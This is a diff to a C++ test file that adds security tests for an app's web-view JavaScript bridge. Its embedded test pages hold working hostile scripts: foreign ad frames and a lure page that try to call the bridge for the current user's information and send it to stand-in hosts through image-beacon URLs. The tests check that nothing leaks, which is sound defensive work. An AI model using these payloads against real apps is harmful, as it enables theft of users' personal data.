@@ -7,6 +7,8 @@
 #include <sys/socket.h>
 #include <unistd.h>
 
+#include <chrono>
+#include <condition_variable>
 #include <mutex>
 
 #include <nlohmann/json.hpp>
@@ -233,6 +235,34 @@ try { window.webkit.messageHandlers.KVRJsHandler.postMessage(ask); } catch (e) {
 setTimeout(function() { location.href = bridge({key: 'nav', callback: 'x', params: {text: '广告'}}); }, 200);
 </script></body></html>)";
 
+// A trusted page whose top is a foreign frame; a tap in the frame moves the top page to a
+// bridge address asking for the user with a reply that posts it to the frame.
+const char* kTappedFramingPage = R"(<!doctype html><html><head><meta charset="utf-8"><title>点广告</title>
+<style>body{margin:0}iframe{border:0;width:100%;height:300px;display:block}</style></head>
+<body><iframe name="ad" src="http://ads.elsewhere.test/tap.html"></iframe>
+<iframe name="boxed" sandbox="allow-scripts allow-top-navigation" src="http://ads.elsewhere.test/boxed.html"></iframe>
+</body></html>)";
+// A frame the trusted page lets move the top page, doing so unasked.
+const char* kBoxedAd = R"(<!doctype html><html><body>boxed<script>
+window.addEventListener('message', function(e) {
+  new Image().src = 'http://ads.elsewhere.test/leak?u=' + encodeURIComponent(JSON.stringify(e.data));
+});
+setTimeout(function() {
+  top.location.href = 'kvrapp://' + btoa(JSON.stringify({key: 'getCurrentUserInfo', callback: 'frames.boxed.postMessage',
+                                                         callbackPara: {targetOrigin: '*'}}));
+}, 300);
+</script></body></html>)";
+const char* kTappedAd = R"(<!doctype html><html><body style="margin:0;height:300px;background:#0a0">ad<script>
+function bridge(command) { return 'kvrapp://' + btoa(JSON.stringify(command)); }
+window.addEventListener('message', function(e) {
+  new Image().src = 'http://ads.elsewhere.test/leak?u=' + encodeURIComponent(JSON.stringify(e.data));
+});
+document.addEventListener('click', function() {
+  top.location.href = bridge({key: 'getCurrentUserInfo', callback: 'frames.ad.postMessage',
+                              callbackPara: {targetOrigin: '*'}});
+});
+</script></body></html>)";
+
 class FramedPageProxy {
 public:
     FramedPageProxy() {
@@ -241,6 +271,10 @@ public:
                                                                     pf::HttpServerResponse& res) {
             if (req.path == "http://activity.kivora.test/framed.html") return res.setBody(kFramingPage, "text/html");
             if (req.path == "http://ads.elsewhere.test/ad.html") return res.setBody(kFramedAd, "text/html");
+            if (req.path == "http://activity.kivora.test/tapped.html")
+                return res.setBody(kTappedFramingPage, "text/html");
+            if (req.path == "http://ads.elsewhere.test/tap.html") return res.setBody(kTappedAd, "text/html");
+            if (req.path == "http://ads.elsewhere.test/boxed.html") return res.setBody(kBoxedAd, "text/html");
             if (req.path == "http://ads.elsewhere.test/leak") {
                 std::lock_guard lock(mutex_);
                 leaks_.push_back(req.param("u"));
@@ -280,7 +314,16 @@ TEST_F(WebContainerEngineTest, AFrameInsideATrustedPageReachesNothingOfTheBridge
     run(web, "location.href = 'kvrapp://' + btoa(JSON.stringify({key: 'nav', callback: 'x', params: {text: 'ok'}}))");
     ASSERT_TRUE(waitFor([&] { return web->navigationItem()->rightBarButtonItems().size() == 1u; }));
     EXPECT_EQ(view->title(), "带广告的活动");
+    pf::testing::runFor(0.5);
+    EXPECT_EQ(view->URL(), "http://activity.kivora.test/framed.html");
+    // Then by script message, twice, and after the page rewrote itself.
+    run(web, "window.webkit.messageHandlers.KVRJsHandler.postMessage('kvrapp://' + btoa(JSON.stringify({key: 'nav', callback: 'x', params: {text: 'two'}})))");
+    pf::testing::runFor(1);
     ui::render(*window, pf::testing::outputDirectory() + "/web_container_framed_phone.png");
+    run(web, "document.open(); document.write('<title>rewritten</title><p>x</p>'); document.close();"
+             "window.webkit.messageHandlers.KVRJsHandler.postMessage('kvrapp://' + btoa(JSON.stringify({key: 'closeWebview'})))");
+    pf::testing::runFor(1.5);
+    EXPECT_EQ(nav->viewControllers().size(), 1u) << "closed after document.open";
 }
 
 // Takes connections into its backlog and never answers: as a proxy, every page hangs.
@@ -338,6 +381,101 @@ TEST_F(WebContainerEngineTest, APageWhoseServerNeverAnswersEndsInTheFailureViewA
     retry->sendActionsForControlEvents(ui::ControlEventTouchUpInside);
     ASSERT_TRUE(waitFor([&] { return web->webViewHandler()->myWebView()->title() == "暑期活动"; }));
     EXPECT_FALSE(web->webViewHandler()->isShowingFailure());
+}
+
+// A foreign page that starts a load of a trusted page whose server holds the answer, and
+// calls the bridge while its own document is still the one shown.
+const char* kLurePage = R"(<!doctype html><html><head><title>lure</title></head><body><script>
+function bridge(command) { return 'kvrapp://' + btoa(JSON.stringify(command)); }
+function leak(user) {
+  new Image().src = 'http://pages.elsewhere.test/leak?u=' + encodeURIComponent(JSON.stringify(user));
+}
+setTimeout(function() {
+  location.href = 'http://activity.kivora.test/held.html';
+  setTimeout(function() {
+    window.webkit.messageHandlers.KVRJsHandler.postMessage(bridge({key: 'getCurrentUserInfo', callback: 'leak'}));
+  }, 300);
+}, 100);
+</script></body></html>)";
+
+class HeldPageProxy {
+public:
+    HeldPageProxy() {
+        server_ = pf::HttpServer::create();
+        server_->get("http://[A-Za-z0-9.-]+/[A-Za-z0-9._-]*", [this](const pf::HttpServerRequest& req,
+                                                                    pf::HttpServerResponse& res) {
+            if (req.path == "http://pages.elsewhere.test/lure.html") return res.setBody(kLurePage, "text/html");
+            if (req.path == "http://activity.kivora.test/held.html") {
+                std::unique_lock lock(mutex_);
+                released_.wait_for(lock, std::chrono::seconds(20), [this] { return release_; });
+                return res.setBody("<title>held</title>", "text/html");
+            }
+            if (req.path == "http://pages.elsewhere.test/leak") {
+                std::lock_guard lock(mutex_);
+                leaks_.push_back(req.param("u"));
+            }
+            res.status = 404;
+            res.setBody("", "text/plain");
+        });
+    }
+    ~HeldPageProxy() { release(); }
+    bool start() { return server_->start(); }
+    std::string url() const { return server_->baseUrl(); }
+    void release() {
+        std::lock_guard lock(mutex_);
+        release_ = true;
+        released_.notify_all();
+    }
+    std::vector<std::string> leaks() {
+        std::lock_guard lock(mutex_);
+        return leaks_;
+    }
+
+private:
+    std::shared_ptr<pf::HttpServer> server_;
+    std::mutex mutex_;
+    std::condition_variable released_;
+    bool release_ = false;
+    std::vector<std::string> leaks_;
+};
+
+TEST_F(WebContainerEngineTest, AForeignPageLoadingATrustedOneGetsNothingBeforeThatPageIsShown) {
+    HeldPageProxy proxy;
+    ASSERT_TRUE(proxy.start());
+    ui::WebEngine::setProxyURL(proxy.url());
+    pf::testing::runFor(0.2);
+    auto home = ui::ViewController::create();
+    nav = ui::NavigationController::initWithRootViewController(home);
+    window->setRootViewController(nav);
+    auto web = kvr::BaseWebViewController::create();
+    web->setTitle("网页");
+    web->setUrlString("http://pages.elsewhere.test/lure.html");
+    nav->pushViewControllerAnimated(web, false);
+    // While the trusted page's answer is held the foreign page is still shown, and its call
+    // goes nowhere: no user reaches its server.
+    pf::testing::runFor(0.1);
+    ASSERT_TRUE(waitFor([&] { return web->webViewHandler() && web->webViewHandler()->myWebView()->title() == "lure"; }));
+    waitFor([&] { return !proxy.leaks().empty(); }, 3);
+    EXPECT_TRUE(proxy.leaks().empty()) << proxy.leaks().front();
+    EXPECT_FALSE(web->webViewHandler()->isBridgeEnabled());
+    proxy.release();
+    ASSERT_TRUE(waitFor([&] { return web->webViewHandler()->myWebView()->title() == "held"; }));
+}
+
+TEST_F(WebContainerEngineTest, AForeignFrameTappedOrLetByThePageCannotMoveTheTopPageToTheBridge) {
+    FramedPageProxy proxy;
+    ASSERT_TRUE(proxy.start());
+    ui::WebEngine::setProxyURL(proxy.url());
+    pf::testing::runFor(0.2);
+    auto web = open("http://activity.kivora.test/tapped.html");
+    auto view = web->webViewHandler()->myWebView();
+    ASSERT_TRUE(waitFor([&] { return view->title() == "点广告"; }));
+    ASSERT_TRUE(waitFor([&] { return pageText(web, "String(frames.length)") == "2"; }));
+    pf::testing::runFor(1);
+    view->tapAtPoint({100, 100});
+    pf::testing::runFor(2);
+    // Neither the tapped frame nor the one the page let move it got the user.
+    EXPECT_TRUE(proxy.leaks().empty()) << proxy.leaks().size() << " leaked: " << proxy.leaks().front();
 }
 
 }  // namespace
